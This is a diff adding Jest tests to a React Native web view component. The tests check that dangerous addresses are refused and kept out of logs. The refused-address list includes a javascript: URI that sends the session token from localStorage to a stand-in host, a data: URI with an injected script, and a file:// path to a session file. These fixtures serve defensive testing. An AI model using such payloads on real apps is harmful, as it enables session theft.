@@ -92,6 +92,35 @@ describe('CustomWebview', () => {
   });
 });
 
+describe('addresses a web view opens', () => {
+  const REFUSED = [
+    'javascript:fetch("https://x.test/?s="+localStorage.getItem("session"))',
+    'data:text/html,<script>parent.postMessage("x","*")</script>',
+    'file:///data/user/0/app/files/session.json',
+  ];
+
+  it.each(REFUSED)('%s loads no page, and the log holds only its scheme', async (uri) => {
+    const warn = jest.spyOn(console, 'warn').mockImplementation(() => undefined);
+    const navigation = { goBack: jest.fn() };
+    await renderAsync(<CustomWebview source={{ uri }} navigation={navigation} />);
+    expect(screen.getByTestId('custom-webview').props.source).toBeUndefined();
+    const logged = [...warn.mock.calls, ...(console.log as jest.Mock).mock.calls].flat().join(' ');
+    expect(logged).toContain(`${uri.split(':')[0]}:`);
+    expect(logged).not.toMatch(/session|<script|fetch|postMessage/);
+  });
+
+  it('keeps a page from taking its window to another scheme; its inner frames are its own', async () => {
+    jest.spyOn(console, 'warn').mockImplementation(() => undefined);
+    const { view } = await mount();
+    const starts = (url: string, isTopFrame = true) =>
+      view.props.onShouldStartLoadWithRequest({ url, isTopFrame });
+    expect(starts('https://apps.example/next')).toBe(true);
+    expect(starts('about:blank')).toBe(true);
+    for (const uri of [...REFUSED, 'intent://pay#Intent;end']) expect(starts(uri)).toBe(false);
+    expect(starts('data:text/html,<p>ad</p>', false)).toBe(true);
+  });
+});
+
 describe('answers of a pushed route', () => {
   async function pushed() {
     const mounted = await mount();
